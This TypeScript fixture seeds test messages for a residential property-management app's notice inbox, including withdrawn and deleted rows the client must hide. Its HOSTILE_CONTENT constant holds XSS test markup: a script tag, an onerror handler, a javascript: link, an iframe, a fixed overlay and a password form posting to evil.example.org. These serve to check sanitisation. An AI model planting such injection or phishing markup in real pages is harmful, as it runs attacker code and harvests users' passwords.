import { serverTime } from '../server-time';

/**
 * Each user's inbox of notices, as the message list answers it. The server
 * also hands out rows the client must hide (withdrawn: `status` 0, or
 * `is_del` 1) so the client's filter can be seen at work.
 */
export interface MessageRow {
  message_id: number;
  /** The addressee. */
  user_id: number;
  title: string | null;
  news_type: number;
  is_read: number;
  editor_name: string | null;
  issuer_time: string;
  create_date: string;
  status: number;
  is_del: number;
  content: string | null;
  /** Deleted by its addressee: no longer listed. Not part of the answer. */
  removed?: boolean;
}

const MINUTE = 60_000;
const HOUR = 60 * MINUTE;
const DAY = 24 * HOUR;

/** A notice whose body tries to run code in the app; the client must show it inert. */
export const HOSTILE_CONTENT =
  '<h3>停水通知</h3><p>因管网检修，<b>周六 8:00-12:00</b> 停水。</p>' +
  '<script>window.__pwned = "script"</script>' +
  '<img src="data:," onerror="window.__pwned = \'onerror\'">' +
  '<p><a href="javascript:window.__pwned=\'link\'">领取补偿</a></p>' +
  '<p><a href="https://water.example.org/notice/42">查看原文</a></p>' +
  '<iframe src="https://evil.example.org/"></iframe>' +
  '<form action="https://evil.example.org/"><input name="pw" placeholder="输入密码"></form>' +
  '<div style="position:fixed;top:0;left:0;width:100%;height:100%;background:red">遮罩</div>';

const TOPICS: { title: string; news_type: number; editor: string }[] = [
  { title: '关于开展物业服务质量检查的通知', news_type: 1, editor: '市物业管理中心' },
  { title: '文明养犬倡议书', news_type: 2, editor: '东城街道办' },
  { title: '寒潮蓝色预警', news_type: 3, editor: '市气象台' },
  { title: '小区消防演练公告', news_type: 4, editor: '阳光花园项目部' },
  { title: '垃圾分类宣传周', news_type: 2, editor: '和平社区' },
  { title: '电梯年检安排', news_type: 1, editor: '市物业管理中心' },
];

function row(message_id: number, user_id: number, ageMs: number, fields: Partial<MessageRow>, now: number): MessageRow {
  const t = serverTime(new Date(now - ageMs));
  return {
    message_id,
    user_id,
    title: null,
    news_type: 1,
    is_read: 0,
    editor_name: null,
    issuer_time: t,
    create_date: t,
    status: 1,
    is_del: 0,
    content: '<p>详情请咨询物业服务中心。</p>',
    ...fields,
  };
}

/** The owner 张伟 (7) gets more than a page, the estate office (6) a ticker with hidden rows, everyone else a few. */
export function seedMessages(now = Date.now()): MessageRow[] {
  const rows: MessageRow[] = [];
  let id = 1;
  const owner = 7;
  const add = (user: number, age: number, f: Partial<MessageRow>) => rows.push(row(id++, user, age, f, now));

  add(owner, 10_000, { title: '停水通知', news_type: 4, editor_name: '阳光花园项目部', content: HOSTILE_CONTENT });
  add(owner, 5 * MINUTE, { title: '电梯维保提醒', news_type: 1, editor_name: '市物业管理中心', is_read: 1 });
  add(owner, 3 * HOUR, { title: '暴雨黄色预警', news_type: 3, editor_name: '市气象台', content: '' });
  add(owner, 2 * DAY, { title: '文明城市创建倡议', news_type: 2, editor_name: null });
  add(owner, 4 * DAY, { title: null, news_type: 4, editor_name: '阳光花园项目部', content: null });
  add(owner, 7 * DAY, { title: '社区义诊活动', news_type: 5, editor_name: '和平社区', create_date: '' });
  for (let i = 0; i < 20; i++) {
    const topic = TOPICS[i % TOPICS.length];
    add(owner, (8 + i) * DAY, {
      title: `${topic.title}（第${i + 1}期）`,
      news_type: topic.news_type,
      editor_name: topic.editor,
      is_read: i % 3 === 0 ? 0 : 1,
    });
  }
  // Hidden rows on the second page, so the first still fills a screen with 20.
  add(owner, 30 * DAY, { title: '已撤回的通知', news_type: 1, editor_name: '市物业管理中心', status: 0 });
  add(owner, 31 * DAY, { title: '已删除的通知', news_type: 1, editor_name: '市物业管理中心', is_del: 1 });
  rows.push({
    ...row(id++, owner, 0, { title: '2018年度业主大会通知', news_type: 4, editor_name: '阳光花园业委会', is_read: 1 }, now),
    issuer_time: '2018-03-05 09:07:00',
    create_date: '2018-03-05 09:07:00',
  });

  // The estate office's five newest hold a withdrawn and a deleted notice: its ticker shows three.
  const office = 6;
  add(office, HOUR, { title: '阳光花园停车场划线施工', news_type: 4, editor_name: '阳光花园项目部' });
  add(office, 2 * HOUR, { title: '撤回：物业费调整说明', news_type: 1, editor_name: '市物业管理中心', status: 0 });
  add(office, 3 * HOUR, { title: '高温天气防暑提示', news_type: 3, editor_name: '市气象台', is_read: 1 });
  add(office, 4 * HOUR, { title: '已删：旧版公告', news_type: 4, editor_name: '阳光花园项目部', is_del: 1 });
  add(office, 5 * HOUR, { title: '物业服务满意度调查', news_type: 1, editor_name: '市物业管理中心' });
  add(office, 6 * HOUR, { title: '文明楼道倡议', news_type: 2, editor_name: '和平社区' });

  for (const user of [1, 2, 3, 4, 5, 8, 9, 10]) {
    TOPICS.slice(0, 4).forEach((topic, i) =>
      add(user, (i + 1) * 3 * HOUR, { title: topic.title, news_type: topic.news_type, editor_name: topic.editor, is_read: i % 2 }),
    );
  }
  return rows;
}
